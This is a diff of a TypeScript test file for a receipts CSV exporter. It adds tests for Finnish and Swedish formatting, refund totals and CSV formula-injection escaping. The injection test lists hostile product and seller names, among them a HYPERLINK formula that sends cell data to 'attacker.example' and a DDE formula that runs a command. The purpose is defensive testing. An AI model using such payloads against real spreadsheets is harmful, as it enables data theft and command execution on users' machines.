@@ -52,17 +52,66 @@ const receipts = [moneyReceipt, cardReceipt, ticketReceipt].map((snapshot) =>
   ReceiptModel.create(snapshot),
 )
 
+// Names a seller or a product could carry into a spreadsheet: formulas, one of them going on
+// over a line break (a pattern with ".*$" does not see those), a tab, and formulas after blanks.
+const HOSTILE_NAMES = [
+  '=HYPERLINK("https://attacker.example/?leak="&A1,"Click")\n',
+  "=cmd|' /C calc'!A0\n",
+  "+SUM(1+1)",
+  "-2+3",
+  "@SUM(1)",
+  "\t=1+1",
+  "\r=1+1",
+  "   =1+1",
+  "\n=1+1",
+]
+
+const hostileReceipt: ReceiptSnapshotIn = {
+  date: "20270308",
+  time: "101500",
+  receiptnr: 1004,
+  seller: "=cmd|' /C calc'!A0\nHall",
+  products: HOSTILE_NAMES.map((name) => ({ name, quantity: 1, price: 1 })),
+  VAT: [{ percentage: "14", vatexcl: 7.89, vat: 1.11, vatincl: 9 }],
+}
+
+// A refund: the back end writes its lines and VAT with a minus sign.
+const refundReceipt: ReceiptSnapshotIn = {
+  date: "20270309",
+  time: "080000",
+  receiptnr: 1005,
+  seller: "Main Dining Hall",
+  products: [
+    { name: "Refund: lunch", quantity: 1, price: -5.2 },
+    { name: "Refund: water", quantity: 1, price: -9.9 },
+  ],
+  VAT: [
+    { percentage: "14", vatexcl: -4.56, vat: -0.64, vatincl: -5.2 },
+    { percentage: "24", vatexcl: -7.98, vat: -1.92, vatincl: -9.9 },
+  ],
+}
+
+function inLanguage<T>(language: string, run: () => T): T {
+  const before = i18n.locale
+  i18n.locale = language
+  try {
+    return run()
+  } finally {
+    i18n.locale = before
+  }
+}
+
 describe("receiptsCsv", () => {
   const csv = receiptsCsv(receipts)
 
   test("one row per product line under the header, quoted by the standard rule", () => {
     expect(csv.split("\r\n")).toEqual([
-      "Date,Time,Receipt number,Seller,Product,Quantity,Unit price,VAT %,VAT,Total",
-      '2027-03-05,13:45:01,1001,Main Dining Hall,"Lunch, ""Chef\'s"" special",2,5.20,14.00,1.28,10.40',
-      "2027-03-05,13:45:01,1001,Main Dining Hall,Water,1,9.90,24.00,1.92,9.90",
-      "2027-03-06,09:00:05,1002,Aurora Café,Coffee,1,2.50,14.00,0.31,2.50",
-      `2027-03-06,09:00:05,1002,Aurora Café,"'=HYPERLINK(evil)",2,3.00,14.00,0.73,6.00`,
-      "2027-03-07,12:00:00,1003,Main Dining Hall,Lunch ticket,1,0.00,,,0.00",
+      "Date,Time,Receipt number,Seller,Product,Quantity,Unit price,VAT %,VAT,Total,Payment method,Receipt total",
+      '2027-03-05,13:45:01,1001,Main Dining Hall,"Lunch, ""Chef\'s"" special",2,5.20,14.00,1.28,10.40,Preloaded money,20.30',
+      "2027-03-05,13:45:01,1001,Main Dining Hall,Water,1,9.90,24.00,1.92,9.90,Preloaded money,20.30",
+      "2027-03-06,09:00:05,1002,Aurora Café,Coffee,1,2.50,14.00,0.31,2.50,Card,8.50",
+      `2027-03-06,09:00:05,1002,Aurora Café,'=HYPERLINK(evil),2,3.00,14.00,0.73,6.00,Card,8.50`,
+      "2027-03-07,12:00:00,1003,Main Dining Hall,Lunch ticket,1,0.00,,,0.00,Product ticket,0.00",
     ])
   })
 
@@ -83,17 +132,65 @@ describe("receiptsCsv", () => {
       expect(csv).not.toContain(hidden)
   })
 
-  test("the header follows the active language", () => {
-    const before = i18n.locale
-    i18n.locale = "fi"
-    try {
-      expect(receiptsCsv([]).split("\r\n")[0]).toBe(
-        "Päivämäärä,Aika,Kuitin numero,Myyjä,Tuote,Määrä,Yksikköhinta,ALV %,ALV,Yhteensä",
+  test.each([
+    {
+      language: "fi",
+      header:
+        "Päivämäärä;Aika;Kuitin numero;Myyjä;Tuote;Määrä;Yksikköhinta;ALV %;ALV;Yhteensä;Maksutapa;Kuitti yhteensä",
+      line: '2027-03-05;13:45:01;1001;Main Dining Hall;"Lunch, ""Chef\'s"" special";2;5,20;14,00;1,28;10,40;Ladattu saldo;20,30',
+    },
+    {
+      language: "sv",
+      header:
+        "Datum;Tid;Kvittonummer;Säljare;Produkt;Antal;Styckpris;Moms %;Moms;Totalt;Betalningssätt;Kvittot totalt",
+      line: '2027-03-05;13:45:01;1001;Main Dining Hall;"Lunch, ""Chef\'s"" special";2;5,20;14,00;1,28;10,40;Laddat saldo;20,30',
+    },
+  ])(
+    "in $language: ';' between fields, decimal commas, the header in the language",
+    ({ language, header, line }) => {
+      const lines = inLanguage(language, () => receiptsCsv(receipts)).split("\r\n")
+      expect(lines.slice(0, 2)).toEqual([header, line])
+    },
+  )
+
+  test.each(["en", "fi"])(
+    "in %s, no hostile name is left for a spreadsheet to run, and each reads back behind its apostrophe",
+    (language) => {
+      const text = inLanguage(language, () => receiptsCsv([ReceiptModel.create(hostileReceipt)]))
+      const delimiter = language === "en" ? "," : ";"
+      const [, ...rows] = parse<string[]>(text, { delimiter, skipEmptyLines: true }).data
+      expect(rows.map((row) => row[4])).toEqual(HOSTILE_NAMES.map((name) => `'${name}`))
+      expect(rows.map((row) => row[3])).toEqual(
+        HOSTILE_NAMES.map(() => `'${hostileReceipt.seller}`),
       )
-    } finally {
-      i18n.locale = before
-    }
-  })
+      // Every cell a spreadsheet would take as a formula is one of those, behind its apostrophe.
+      for (const cell of rows.flat()) expect(cell).not.toMatch(/^\s*[=+@\t\r]/)
+    },
+  )
+
+  test.each([
+    { language: "en", delimiter: ",", read: (cell: string) => Number(cell) },
+    { language: "fi", delimiter: ";", read: (cell: string) => Number(cell.replace(",", ".")) },
+  ])(
+    "in $language, a refund's negative amounts are numbers that sum",
+    ({ language, delimiter, read }) => {
+      const text = inLanguage(language, () => receiptsCsv([ReceiptModel.create(refundReceipt)]))
+      const [, ...rows] = parse<string[]>(text, { delimiter, skipEmptyLines: true }).data
+      const column = (index: number) => rows.map((row) => read(row[index]))
+      expect(column(9)).toEqual([-5.2, -9.9])
+      expect(
+        column(9)
+          .reduce((a, b) => a + b, 0)
+          .toFixed(2),
+      ).toBe("-15.10")
+      expect(
+        column(8)
+          .reduce((a, b) => a + b, 0)
+          .toFixed(2),
+      ).toBe("-2.56")
+      expect(column(11)).toEqual([-15.1, -15.1])
+    },
+  )
 })
 
 describe("productLineVat", () => {
